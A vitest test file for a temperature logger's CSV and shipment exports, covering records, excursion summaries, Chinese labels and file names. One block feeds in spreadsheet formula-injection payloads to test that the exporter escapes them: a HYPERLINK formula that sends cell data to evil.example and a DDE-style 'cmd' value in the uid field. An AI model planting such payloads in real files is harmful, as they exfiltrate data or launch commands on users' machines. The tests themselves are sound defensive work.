// The CSV of a readout read back with a CSV parser, as a spreadsheet program would.
import Papa from 'papaparse';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { KEY_CHOOSE_LANG } from '../../core/index.js';
import { zt_set_lang } from '../../lang/index.js';
import { installPlatform } from '../../platform/current.js';
import { createMemoryPlatform } from '../../platform/memory/memory.js';
import type { ReadoutRecord } from '../history.js';
import { readoutCsvBytes } from './csv.js';
import { shipmentCsvBytes } from './shipment-csv.js';
import { reportFileName } from './report-data.js';

const zone = process.env.TZ;
// The readout's times carry no offset, while the expected rows end in +08:00, so the zone is fixed
// for the whole file.
beforeAll(() => { process.env.TZ = 'Asia/Shanghai'; });
afterAll(() => { process.env.TZ = zone; });

/**
 * Each value has a purpose with limits 2 and 8: 8.0 lies exactly on the upper limit and counts as
 * beyond it, 9.25 must round to 9.3, and -1.5 is below the lower limit. That makes an upper run of
 * two records followed at once by a lower run of one. Starting at 23:55 puts the second record on
 * the next day.
 */
const READOUT: ReadoutRecord = {
  uuid: 'C4:7F:51:0A:13:01', name: 'rq20240001', set_uid: 1001, starttime: '2026-12-20 23:55', interval: 5,
  tempcount: 5, created: '2026-12-21 08:00:07', templist: ',4,8.0,9.25,-1.5,5.0', limitFrom: 2, limitTo: 8,
};

function parse(choice: string, readout: ReadoutRecord, orderNo?: string): { bytes: Uint8Array; rows: string[][] } {
  const p = createMemoryPlatform();
  p.store.set(KEY_CHOOSE_LANG, choice);
  installPlatform(p);
  zt_set_lang();
  const bytes = readoutCsvBytes({ readout, orderNo });
  // `ignoreBOM: true` keeps the byte-order mark in the text, so slice(1) below removes exactly
  // that one character. Without this option the decoder would drop the mark and the slice would
  // eat the first letter of the first label.
  const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(bytes);
  return { bytes, rows: Papa.parse<string[]>(text.slice(1), { skipEmptyLines: false }).data };
}

describe('CSV of a readout', () => {
  it('opens with a byte-order mark, then the header, every record and the summary', () => {
    const { bytes, rows } = parse('English', READOUT, 'PO "7", dock 3');
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // Blank lines are kept by the parser as [''], the last one coming from the final CRLF. The
    // order number returns with its quotes and comma intact because `field` doubles the quotes and
    // wraps the cell. The upper run covers 00:00 and 00:05 and ends at 00:10, when the next record
    // is no longer above: 2 records of 5 minutes make 10. The mean is 24.75 / 5 = 4.95, written
    // 5.0.
    expect(rows).toEqual([
      ['Tag number', 'rq20240001'],
      ['Tag id', 'C4:7F:51:0A:13:01'],
      ['Starter uid', '1001'],
      ['Start time', '2026-12-20T23:55:00+08:00'],
      ['Interval (min)', '5'],
      ['Lower limit (°C)', '2'],
      ['Upper limit (°C)', '8'],
      ['Read time', '2026-12-21T08:00:07+08:00'],
      ['Order number', 'PO "7", dock 3'],
      ['Time zone', 'Asia/Shanghai (UTC+08:00)'],
      ['Records', '5'],
      ['SHA-256', expect.stringMatching(/^[0-9a-f]{64}$/)],
      [''],
      ['Time', 'Temperature (°C)'],
      ['2026-12-20T23:55:00+08:00', '4.0'],
      ['2026-12-21T00:00:00+08:00', '8.0'],
      ['2026-12-21T00:05:00+08:00', '9.3'],
      ['2026-12-21T00:10:00+08:00', '-1.5'],
      ['2026-12-21T00:15:00+08:00', '5.0'],
      [''],
      ['Summary'],
      ['Verdict', expect.stringMatching(/^2 excursions, longest 10 min$/)],
      ['Minimum (°C)', '-1.5', '2026-12-21T00:10:00+08:00'],
      ['Maximum (°C)', '9.3', '2026-12-21T00:05:00+08:00'],
      ['Mean (°C)', '5.0'],
      ['Mean kinetic temperature, MKT (°C)', expect.stringMatching(/^\d+\.\d$/)],
      ['Time at or below the lower limit (min)', '5'],
      ['Time at or above the upper limit (min)', '10'],
      ['Excursions', '2'],
      ['Limit', 'Start', 'End', 'Duration (min)', 'Peak (°C)'],
      ['upper', '2026-12-21T00:00:00+08:00', '2026-12-21T00:10:00+08:00', '10', '9.3'],
      ['lower', '2026-12-21T00:10:00+08:00', '2026-12-21T00:15:00+08:00', '5', '-1.5'],
      [''],
    ]);
  });

  it('ends a run still beyond the limit at the last record with that record, not a time after the data', () => {
    // The run starts at 00:00 and is still going at the last record, 00:05. Its duration still
    // counts 5 minutes for each of its two records, so it is 10, although the end names 00:05.
    const { rows } = parse('English', { ...READOUT, templist: ',4.0,9.0,9.5', tempcount: 3 });
    expect(rows.find((r) => r[0] === 'upper')).toEqual([
      'upper', '2026-12-21T00:00:00+08:00', 'still beyond the limit at the last record (2026-12-21T00:05:00+08:00)', '10', '9.5',
    ]);
    // The excursion is the second row from the end, since the final CRLF adds an empty one; index
    // 2 is the end column.
    expect(parse('中文', { ...READOUT, templist: ',9.0', tempcount: 1 }).rows.at(-2)?.[2])
      .toBe('最后一条记录时仍超出限值（2026-12-20T23:55:00+08:00）');
  });

  it('writes a mean just below zero as 0.0, as the screen shows it', () => {
    // The mean is -0.1 / 3, about -0.033, which toFixed(1) alone would write as "-0.0".
    const { rows } = parse('English', { ...READOUT, templist: ',0.1,-0.1,-0.1', tempcount: 3 });
    expect(rows.find((r) => r[0] === 'Mean (°C)')).toEqual(['Mean (°C)', '0.0']);
  });

  it('labels in Chinese, leaves out an unknown order number, and has no summary without records', () => {
    const { rows } = parse('中文', { ...READOUT, templist: ',' });
    expect(rows.map((r) => r[0])).toEqual([
      '标签编号', '标签 ID', '启动人 uid', '开始时间', '记录间隔（分钟）', '温度下限（°C）', '温度上限（°C）', '读取时间', '时区',
      '记录数', 'SHA-256', '', '时间', '',
    ]);
    // Without an order number its row is absent rather than empty, which puts the record count at
    // index 9. With order number given it would be at 10.
    expect(rows[9]).toEqual(['记录数', '0']);
  });
});

describe('CSV cells a spreadsheet would run', () => {
  // Spreadsheet programs run a cell that opens with = + - @ (or a tab or CR before one) as a formula.
  const formula = '=HYPERLINK("http://evil.example/?x="&A1,"open")';
  // The parser undoes the quoting but not the apostrophe, so the expected cells show just what
  // `field` put in front. The uid case opens with a minus yet is no plain number, so it gets the
  // apostrophe. PO-7 has its minus inside and stays as it is.
  it.each([
    ['an order number', { ...READOUT }, formula, 'Order number', `'${formula}`],
    ['a tag name', { ...READOUT, name: '@SUM(1+1)' }, undefined, 'Tag number', "'@SUM(1+1)"],
    ['a starter uid', { ...READOUT, set_uid: "-2+3+cmd|' /C calc'!A0" }, undefined, 'Starter uid', "'-2+3+cmd|' /C calc'!A0"],
    ['a leading plus', { ...READOUT }, '+1+1', 'Order number', "'+1+1"],
    ['a leading tab', { ...READOUT }, '\t=1+1', 'Order number', "'\t=1+1"],
    ['a leading carriage return', { ...READOUT }, '\r=1+1', 'Order number', "'\r=1+1"],
    ['plain text', { ...READOUT }, 'PO-7', 'Order number', 'PO-7'],
  ] as [string, ReadoutRecord, string | undefined, string, string][])('%s is kept as text', (_, readout, orderNo, label, cell) => {
    const { rows } = parse('English', readout, orderNo);
    expect(rows.find((r) => r[0] === label)).toEqual([label, cell]);
  });

  it('keeps negative temperatures and limits as numbers', () => {
    const frozen = { ...READOUT, templist: ',-18.5,-20.0,-15.0', tempcount: 3, limitFrom: -25, limitTo: -15 };
    const p = createMemoryPlatform();
    p.store.set(KEY_CHOOSE_LANG, 'English');
    installPlatform(p);
    zt_set_lang();
    // This decoder drops the byte-order mark by default, so no slice is needed before parsing.
    const text = new TextDecoder().decode(readoutCsvBytes({ readout: frozen, orderNo: '-7' }));
    // With dynamicTyping the parser turns numeric cells into numbers. An apostrophe before -25 or
    // -7 would leave a string, and the comparisons below would fail.
    const rows = Papa.parse<unknown[]>(text, { dynamicTyping: true }).data;
    const at = (label: string) => rows.find((r) => r[0] === label)?.[1];
    expect([at('Lower limit (°C)'), at('Upper limit (°C)'), at('Minimum (°C)'), at('Order number')]).toEqual([-25, -15, -20, -7]);
    const records = rows.slice(rows.findIndex((r) => r[0] === 'Time') + 1).slice(0, 3).map((r) => r[1]);
    expect(records).toEqual([-18.5, -20, -15]);
    // Only the third record, -15.0, touches the upper limit of -15, so the run lasts one interval
    // of 5 minutes and peaks at -15. slice(3) takes these last two columns.
    expect(rows.find((r) => r[0] === 'upper')?.slice(3)).toEqual([5, -15]);
  });

  it('writes a shipment cover\'s order number as text too, and its readouts as their own CSV does', () => {
    const p = createMemoryPlatform();
    p.store.set(KEY_CHOOSE_LANG, 'English');
    installPlatform(p);
    zt_set_lang();
    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(shipmentCsvBytes(formula, [{ readout: READOUT, orderNo: formula }]));
    const rows = Papa.parse<string[]>(text.slice(1)).data;
    const cells = rows.flat();
    expect(cells).toContain(`'${formula}`);
    // Compares whole cells, so the text with its apostrophe does not count as a match; one cell
    // holding the bare formula anywhere in the file would fail the test.
    expect(cells).not.toContain(formula);
  });
});

describe('report file name', () => {
  // Chinese characters stay, while the slash and the space become underscores. With an empty name
  // the tag's uuid takes its place, its colons replaced in the same way.
  it.each([
    [READOUT, 'csv', 'rq20240001_2026-12-21_08-00-07.csv'],
    [{ ...READOUT, name: '冷链/A 7' }, 'pdf', '冷链_A_7_2026-12-21_08-00-07.pdf'],
    [{ ...READOUT, name: '' }, 'csv', 'C4_7F_51_0A_13_01_2026-12-21_08-00-07.csv'],
  ] as const)('says the tag and the read time: %#', (readout, ext, name) => {
    expect(reportFileName(readout, ext)).toBe(name);
  });
});
